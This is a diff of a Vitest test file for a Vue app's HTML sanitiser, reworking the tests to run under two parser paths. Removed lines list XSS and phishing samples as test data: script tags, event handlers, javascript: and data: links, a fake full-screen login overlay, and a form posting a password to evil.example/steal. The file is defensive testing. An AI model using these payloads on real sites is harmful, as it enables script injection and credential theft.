@@ -1,51 +1,40 @@
 // @vitest-environment jsdom
 // A real HTML parser: the sanitiser walks the tree while it removes nodes.
-import { describe, expect, it } from 'vitest'
-import { mount } from '@vue/test-utils'
+import { afterEach, describe, expect, it } from 'vitest'
+import { flushPromises, mount } from '@vue/test-utils'
 import KpRichText from './kp-rich-text.vue'
 import { sanitizeHtml } from './sanitize'
+import { UNSAFE_TEXTS } from './unsafe-texts'
 
-describe('sanitizeHtml', () => {
-  it.each([
-    ['script element', '<p>a</p><script>alert(1)</script>', /<script/i],
-    ['style element', '<style>body{display:none}</style><p>a</p>', /<style/i],
-    ['iframe', '<iframe src="https://x.example"></iframe><p>a</p>', /<iframe/i],
-    ['event handler', '<img src="https://x.example/a.png" onerror="alert(1)">', /onerror/i],
-    ['handler on any element', '<div onclick="steal()">a</div>', /onclick/i],
-    ['javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript/i],
-    ['obfuscated javascript: link', '<a href="java\tscript:alert(1)">go</a>', /script:/i],
-    ['upper-case scheme', '<a href="JAVASCRIPT:alert(1)">go</a>', /javascript/i],
-    ['svg with script', '<svg><script>alert(1)</script></svg>', /<script/i],
-    ['data: html in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:text/i],
-    ['data: html in a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
-    ['address on another host without a scheme', '<img src="//evil.example/a.png">', /evil/i],
-    [
-      'full-screen overlay',
-      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">假登录</div>',
-      /position|z-index|\btop:|\bleft:|\bright:|\bbottom:/i,
-    ],
-    ['content lifted by a transform', '<p style="transform: translateY(-400px)">x</p>', /transform/i],
-    [
-      'content lifted by a negative margin',
-      '<p style="margin-top: -800px; float: left">x</p>',
-      /margin|float/i,
-    ],
-    ['borrowed overlay class of the app', '<div class="van-overlay qn-layer">x</div>', /van-|qn-/],
-    [
-      'form posting to another site',
-      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password">' +
-        '<select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">提交</button></form>',
-      /<form|<input|<select|<textarea|<button|evil/i,
-    ],
-  ])('removes a %s', (_what, html, bad) => {
-    expect(sanitizeHtml(html)).not.toMatch(bad)
+type WithParser = { parseHTML?: (html: string) => Document }
+afterEach(() => {
+  delete (Document as unknown as WithParser).parseHTML
+})
+
+// The library's path (this test browser has no HTML sanitiser of its own), then the path of a
+// browser that has one, played by a parser that keeps everything, so that the app's own rules
+// are seen alone. (The real browser's path is covered by the browser tests.)
+describe.each([
+  ['with the sanitising library', () => undefined],
+  [
+    "on what the browser's sanitiser keeps",
+    () => {
+      ;(Document as unknown as WithParser).parseHTML = (html) =>
+        new DOMParser().parseFromString(html, 'text/html')
+    },
+  ],
+])('sanitizeHtml %s', (_path, install) => {
+  it.each(UNSAFE_TEXTS)('removes a %s', async (_what, html, bad) => {
+    install()
+    expect(await sanitizeHtml(html)).not.toMatch(bad)
   })
 
-  it('keeps text, web and inline-picture addresses', () => {
+  it('keeps text, web and inline-picture addresses', async () => {
+    install()
     const html =
       '<p>正文<a href="https://example.com/x">链接</a></p><img src="http://img.example/a.png">' +
       '<img src="data:image/png;base64,AAAA"><img src="/img/seed/logo-1.svg">'
-    const out = sanitizeHtml(html)
+    const out = await sanitizeHtml(html)
     expect(out).toContain('src="/img/seed/logo-1.svg"')
     expect(out).toContain('href="https://example.com/x"')
     expect(out).toContain('src="http://img.example/a.png"')
@@ -53,8 +42,9 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('正文')
   })
 
-  it('keeps colour, font, text, spacing, size and border styles and the text of removed controls', () => {
-    const out = sanitizeHtml(
+  it('keeps colour, font, text, spacing, size and border styles and the text of removed controls', async () => {
+    install()
+    const out = await sanitizeHtml(
       '<p style="color: red; font-size: 16px; text-align: center; margin: 4px 0px; padding: 2px; ' +
         'width: 50%; border: 1px solid blue; position: absolute">正文</p><form><label>姓名</label></form>',
     )
@@ -70,9 +60,10 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('姓名')
   })
 
-  it('gives nothing for no value', () => {
-    expect(sanitizeHtml(undefined)).toBe('')
-    expect(sanitizeHtml(null)).toBe('')
+  it('gives nothing for no value', async () => {
+    install()
+    expect(await sanitizeHtml(undefined)).toBe('')
+    expect(await sanitizeHtml(null)).toBe('')
   })
 })
 
@@ -85,7 +76,7 @@ describe('kp-rich-text', () => {
           '<img style="width: 20px" src="https://x.example/b.png"><script>window.bad = 1</script>',
       },
     })
-    await w.vm.$nextTick()
+    await flushPromises()
     const [p1, p2] = w.findAll('p')
     expect(p1.attributes('style')).toContain('line-height: 3')
     expect(p2.attributes('style')).toContain('line-height: 1.5')
@@ -99,6 +90,7 @@ describe('kp-rich-text', () => {
 
   it('redraws when the text changes', async () => {
     const w = mount(KpRichText, { props: { nodes: '<p>old</p>' } })
+    await flushPromises()
     await w.setProps({ nodes: '<p>new</p><a href="javascript:alert(1)">x</a>' })
     expect(w.text()).toBe('newx')
     expect(w.find('a').attributes('href')).toBeUndefined()
